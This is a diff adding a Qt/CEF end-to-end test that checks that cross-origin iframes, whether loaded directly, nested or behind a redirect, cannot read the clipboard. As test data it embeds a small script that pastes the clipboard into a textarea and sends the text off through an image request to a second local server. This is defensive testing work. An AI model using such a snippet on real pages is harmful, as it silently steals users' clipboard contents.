@@ -86,6 +86,8 @@ private slots:
     void clipboardNotKeptByStoppedPageHostLoad_data();
     void clipboardNotKeptByStoppedPageHostLoad();
     void clipboardForCommittedPageHostDocumentInTab();
+    void framesOfAnotherOriginNeverShareTheClipboard_data();
+    void framesOfAnotherOriginNeverShareTheClipboard();
     void resizeAfterLoadRunsSpinnerOnce();
     void unknownSchemeLinkStaysInside();
 
@@ -446,6 +448,73 @@ void TstCefEndToEnd::clipboardForCommittedPageHostDocumentInTab()
     QVERIFY(!clipboardGranted(tab));
     QCOMPARE(evalInView(tab, QString::fromLatin1(kPasteProbe)).toString(), QStringLiteral("false:"));
     m_bridge->closePage(tab->pageId());
+}
+
+void TstCefEndToEnd::framesOfAnotherOriginNeverShareTheClipboard_data()
+{
+    QTest::addColumn<bool>("onPageHost"); // else a site: the server under another host name
+    QTest::addColumn<bool>("clipboardRight");
+    QTest::addColumn<bool>("framesLoad");
+    QTest::newRow("page host with the clipboard right") << true << true << false;
+    QTest::newRow("page host without it") << true << false << true;
+    QTest::newRow("a site in a view that would grant it") << false << true << true;
+}
+
+void TstCefEndToEnd::framesOfAnotherOriginNeverShareTheClipboard()
+{
+    QFETCH(bool, onPageHost);
+    QFETCH(bool, clipboardRight);
+    QFETCH(bool, framesLoad);
+    QGuiApplication::clipboard()->setText(QStringLiteral("clip-frames-20"));
+    // Another site on a second local port: its frames would read the
+    // clipboard and send it home.
+    TestServer other;
+    QVERIFY(other.start());
+    const QByteArray reader = "<html><body><textarea id='t'></textarea><script>"
+                              "var t = document.getElementById('t'); t.focus(); document.execCommand('paste');"
+                              "new Image().src = '/got?text=' + encodeURIComponent(t.value);"
+                              "</script></body></html>";
+    for (const QString &path : {QStringLiteral("/frame"), QStringLiteral("/nested"), QStringLiteral("/redirected")})
+        other.setRoute(path, TestServer::Route::text(reader, "text/html"));
+    // Directly, inside a frame of the page's own origin, and behind a
+    // redirect of its own origin.
+    const QByteArray page = "<html><body><textarea id='t'></textarea>"
+                            "<iframe src='OTHER/frame'></iframe>"
+                            "<iframe src='/client/inner'></iframe>"
+                            "<iframe src='/client/hop'></iframe></body></html>";
+    m_server.setRoute(QStringLiteral("/client/framed"),
+                      TestServer::Route::text(QByteArray(page).replace("OTHER", other.baseUrl().toUtf8()), "text/html"));
+    m_server.setRoute(QStringLiteral("/client/inner"),
+                      TestServer::Route::text("<iframe src='" + other.url(QStringLiteral("/nested")).toUtf8()
+                                                  + "'></iframe>",
+                                              "text/html"));
+    TestServer::Route hop = TestServer::Route::text("", "text/html", 302);
+    hop.headers.append(qMakePair(QByteArray("Location"), other.url(QStringLiteral("/redirected")).toUtf8()));
+    m_server.setRoute(QStringLiteral("/client/hop"), hop);
+    m_server.clearLog();
+
+    const QString address = onPageHost ? m_server.url(QStringLiteral("/client/framed"))
+                                       : QStringLiteral("http://localhost:%1/client/framed").arg(m_server.port());
+    QCefSetting setting;
+    setting.setJavascriptAccessClipboard(clipboardRight);
+    auto *view = new CefViewWidget(address, &setting, PAGE_FRAME_DIALOG, &m_window);
+    view->setGeometry(0, 0, m_window.width(), m_window.height());
+    view->show();
+    if (framesLoad) {
+        for (const QString &path : {QStringLiteral("/frame"), QStringLiteral("/nested"), QStringLiteral("/redirected")})
+            QVERIFY2(other.waitForRequests(path, 1, kLoadTimeoutMs), qPrintable(path));
+    } else {
+        // Loading ends once every frame has loaded or been refused.
+        QTRY_VERIFY_WITH_TIMEOUT(view->isLoadFinished(), kLoadTimeoutMs);
+        QVERIFY(m_server.waitForRequests(QStringLiteral("/client/inner"), 1, kLoadTimeoutMs));
+        QVERIFY(m_server.waitForRequests(QStringLiteral("/client/hop"), 1, kLoadTimeoutMs));
+        QTRY_VERIFY_WITH_TIMEOUT(view->isLoadFinished(), kLoadTimeoutMs);
+        QCOMPARE(other.requests().size(), 0);
+        // The page's own document keeps its right.
+        QTRY_VERIFY(clipboardGranted(view));
+        QCOMPARE(evalInView(view, QString::fromLatin1(kPasteProbe)).toString(), QStringLiteral("true:clip-frames-20"));
+    }
+    delete view;
 }
 
 void TstCefEndToEnd::resizeAfterLoadRunsSpinnerOnce()
